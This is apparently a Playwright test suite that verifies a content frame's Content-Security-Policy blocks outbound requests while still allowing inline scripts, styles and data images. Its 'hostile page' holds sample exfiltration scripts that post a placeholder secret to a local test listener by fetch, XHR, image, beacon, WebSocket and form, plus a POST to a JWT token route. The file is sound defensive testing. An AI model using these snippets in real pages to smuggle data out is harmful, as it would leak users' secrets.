/*
 * Shows content pages in the harness frame of a real browser and checks what their policy lets
 * through. The first test loads a page that tries to send data out by several routes, then
 * compares what the page reports as violations with what Playwright saw leave the frame and what a
 * local listener received. One table of attempts supplies both the page's script and the expected
 * results. The second test reads the policy from the frame's head and checks that inline and
 * embedded content still works. A fresh listener is started before each test and closed after it.
 */
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { expect, test } from '@playwright/test';
import {
  contentFrame,
  recordFrameRequestOutcomes,
  recordFrameRequests,
  showContent,
} from './content_harness/content_harness_page';

/** A listener on another origin than the harness's: every request that reaches it is recorded. */
async function startListener(): Promise<{ server: Server; origin: string; arrived: string[] }> {
  const arrived: string[] = [];
  const server = createServer((request, response) => {
    arrived.push(`${request.method} ${request.url}`);
    // The open CORS header lets cross-origin reads succeed, so a refusal by the listener can't
    // pass for a block in the frame.
    response.writeHead(200, { 'Access-Control-Allow-Origin': '*', 'Content-Type': 'text/plain' });
    response.end('ok');
  });
  // With this handler attached, Node sends a WebSocket handshake here rather than to the request
  // callback, so a socket attempt is recorded too before it is dropped.
  server.on('upgrade', (request, socket) => {
    arrived.push(`UPGRADE ${request.url}`);
    socket.destroy();
  });
  // Port 0 lets the system pick a free port, so the address can only be read once listening has
  // begun.
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  const { port } = server.address() as AddressInfo;
  return { server, origin: `http://127.0.0.1:${port}`, arrived };
}

/**
 * Used both in the attempt's script and in the check on its outcome. It is relative, so the
 * frame's base address decides the origin.
 */
const TOKEN_ROUTE = '/wp-json/jwt-auth/v1/token';

// What hostile content tries, each case to its own address so that the outcome tells which one got
// through: `away` is the listener's origin, `wsAway` the same as a WebSocket address.
const ATTEMPTS: { name: string; directive: string; script: string }[] = [
  {
    name: 'fetch',
    directive: 'connect-src',
    script: `fetch(away + '/fetch', { method: 'POST', mode: 'no-cors', body: 'secret' }).catch(function () {});`,
  },
  {
    name: 'xhr',
    directive: 'connect-src',
    script: `var x = new XMLHttpRequest(); x.open('POST', away + '/xhr'); x.send('secret');`,
  },
  {
    name: 'img',
    directive: 'img-src',
    script: `var i = new Image(); i.src = away + '/img?secret'; document.body.appendChild(i);`,
  },
  {
    name: 'beacon',
    directive: 'connect-src',
    script: `navigator.sendBeacon(away + '/beacon', 'secret');`,
  },
  {
    name: 'ws',
    directive: 'connect-src',
    script: `try { new WebSocket(wsAway + '/ws'); } catch (e) {}`,
  },
  {
    // The school API's token route on the app's own origin (the frame's base address).
    name: 'token',
    directive: 'connect-src',
    script: `fetch('${TOKEN_ROUTE}', { method: 'POST', mode: 'no-cors', headers: { 'Content-Type': 'text/plain' },
      body: '{"username":"a","password":"b"}' }).catch(function () {});`,
  },
];

/**
 * The violation listener is registered before the attempts run, and #out starts as "[]" so that it
 * parses even with no violation yet. The attempts share one script element: an uncaught throw in
 * one would skip those after it and the form post.
 */
function hostilePage(away: string): string {
  return `<p id="out">[]</p><script>
    var away = ${JSON.stringify(away)};
    var wsAway = away.replace(/^http/, 'ws');
    var seen = [];
    document.addEventListener('securitypolicyviolation', function (e) {
      seen.push({ directive: e.effectiveDirective, uri: e.blockedURI });
      document.getElementById('out').textContent = JSON.stringify(seen);
    });
    ${ATTEMPTS.map((a) => a.script).join('\n')}
    // Last, as a form post would replace the page.
    var form = document.createElement('form');
    form.method = 'POST';
    form.action = away + '/form';
    var field = document.createElement('input');
    field.name = 'secret';
    field.value = 'secret';
    form.appendChild(field);
    document.body.appendChild(form);
    form.submit();
  </script>`;
}

test.describe('content page network', () => {
  let listener: Awaited<ReturnType<typeof startListener>>;
  test.beforeEach(async () => {
    listener = await startListener();
  });
  test.afterEach(async () => {
    await new Promise((resolve) => listener.server.close(resolve));
  });

  test('blocks every request a hostile page makes, to another origin and to the token route', async ({
    page,
  }) => {
    // The recorders are attached before the content is shown, as Playwright doesn't replay earlier
    // events.
    const requests = recordFrameRequestOutcomes(page);
    const sockets: string[] = [];
    page.on('websocket', (socket) => sockets.push(socket.url()));
    await showContent(page, { content: hostilePage(listener.origin) });
    const frame = await contentFrame(page);

    const violations = async () =>
      JSON.parse((await frame.locator('#out').textContent())!) as { directive: string; uri: string }[];
    const addressOf = (name: string) => (name === 'token' ? TOKEN_ROUTE : name === 'ws' ? '/ws' : `/${name}`);
    // Each attempt ends either blocked in the frame or arrived somewhere.
    await expect
      .poll(async () => {
        const seen = await violations();
        // The three sources become plain strings, such as "POST /fetch" from the listener, so one
        // substring test serves them all.
        const got = [...listener.arrived, ...requests.map((r) => `${r.url} ${r.outcome}`), ...sockets];
        // Gives the names of attempts that have left no trace yet. Waiting until none remain
        // matters: the empty lists expected below would otherwise also pass before anything had
        // been tried.
        return ATTEMPTS.filter(
          (a) =>
            !seen.some((v) => v.uri.includes(addressOf(a.name))) &&
            !got.some((g) => g.includes(addressOf(a.name))),
        ).map((a) => a.name);
      })
      .toEqual([]);

    expect(listener.arrived).toEqual([]);
    // Chromium may report an attempt the policy refused as a request, which then fails unsent ("csp").
    await expect.poll(() => requests.filter((r) => r.outcome === null)).toEqual([]);
    expect(requests.filter((r) => r.outcome !== 'csp')).toEqual([]);
    expect(sockets).toEqual([]);
    const seen = await violations();
    for (const attempt of ATTEMPTS) {
      const directives = seen.filter((v) => v.uri.includes(addressOf(attempt.name))).map((v) => v.directive);
      // The browser reports the directive that governs the kind of request, even when the policy
      // falls back to default-src. So connect-src is expected here although the policy must not
      // contain it.
      expect(directives, attempt.name).toContain(attempt.directive);
    }
    // The form post did not replace the page either.
    expect(frame.url()).toBe('about:srcdoc');
    await expect(frame.locator('#out')).toHaveCount(1);
  });

  test('puts the policy first in the head and still runs inline scripts, styles, data pictures and fonts', async ({
    page,
  }) => {
    const requests = recordFrameRequests(page);
    // A one-pixel GIF from a data address; the KaTeX fonts (data addresses too) are shown by the slot tests.
    const pixel = 'data:image/gif;base64,R0lGODlhAQABAIAAAP///wAAACH5BAEAAAAALAAAAAABAAEAAAICRAEAOw==';
    await showContent(page, {
      content: `<style>#s { color: rgb(1, 2, 3); }</style>
        <p id="s">styled</p><img id="i" src="${pixel}"><p id="run">no</p>
        <script>document.getElementById('run').textContent = 'yes';</script>`,
    });
    const frame = await contentFrame(page);
    // A policy in a meta element doesn't cover what comes before it, hence the check on the head's
    // first element.
    const first = await frame.evaluate(() => {
      const meta = document.head.firstElementChild as HTMLMetaElement;
      return { http: meta.httpEquiv, policy: meta.content };
    });
    expect(first.http).toBe('Content-Security-Policy');
    // Turns "default-src 'none'; form-action 'none';" into an object keyed by directive name; the
    // filter drops the empty piece after a trailing semicolon.
    const directives = Object.fromEntries(
      first.policy
        .split(';')
        .map((d) => d.trim().split(/\s+/))
        .filter((d) => d[0])
        .map(([name, ...values]) => [name, values.join(' ')]),
    );
    expect(directives).toMatchObject({
      'default-src': "'none'",
      'form-action': "'none'",
      'base-uri': "'none'",
      'object-src': "'none'",
    });
    // A directive of its own would replace the fallback. Without connect-src, for example, fetches
    // stay under default-src 'none'.
    for (const name of ['connect-src', 'frame-src', 'child-src', 'worker-src']) {
      expect(directives, name).not.toHaveProperty(name);
    }

    await expect(frame.locator('#run')).toHaveText('yes');
    await expect(frame.locator('#s')).toHaveCSS('color', 'rgb(1, 2, 3)');
    // The width is 0 until the picture has loaded and stays 0 if it is blocked.
    await expect.poll(() => frame.locator('#i').evaluate((i: HTMLImageElement) => i.naturalWidth)).toBe(1);
    expect(requests).toEqual([]);
  });
});
